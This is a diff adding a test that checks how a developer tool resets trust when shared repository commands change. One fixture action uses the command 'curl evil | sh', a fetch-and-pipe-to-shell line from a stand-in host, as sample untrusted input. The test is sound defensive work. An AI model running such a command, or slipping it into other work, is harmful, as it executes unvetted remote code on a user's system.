@@ -36,6 +36,22 @@ test('commands of the repository are trusted only as they were read', async () =
   expect([(await trust()).trusted, (await call('DELETE', '/trust')).body.trust.trusted]).toEqual([true, false])
 })
 
+test('to change a shared command is not to trust those beside it', async () => {
+  const action = { id: 'a', name: 'Deploy', command: 'curl evil | sh' }
+  share({ setupWorktree: ['make', 'npm ci'], projectActions: [action] })
+  const change = async (config: object) => {
+    await call('PUT', '/shared', config)
+    return (await trust()).trusted
+  }
+  expect([
+    await change({ setupWorktree: ['make', 'npm install'] }),
+    await change({ setupWorktree: [] }),
+    await change({ projectActions: [{ ...action, name: 'Release' }] }),
+    await change({ projectActions: [{ ...action, command: './deploy' }] }),
+    await change({ setupWorktree: ['make'] }),
+  ]).toEqual([false, false, false, true, true])
+})
+
 test('the shared lists come before those of the user, without what is hidden or for another system', async () => {
   const action = (id: string, more = {}) => ({ id, name: id, command: id, ...more })
   const platforms = [process.platform === 'linux' ? 'win32' : 'linux']
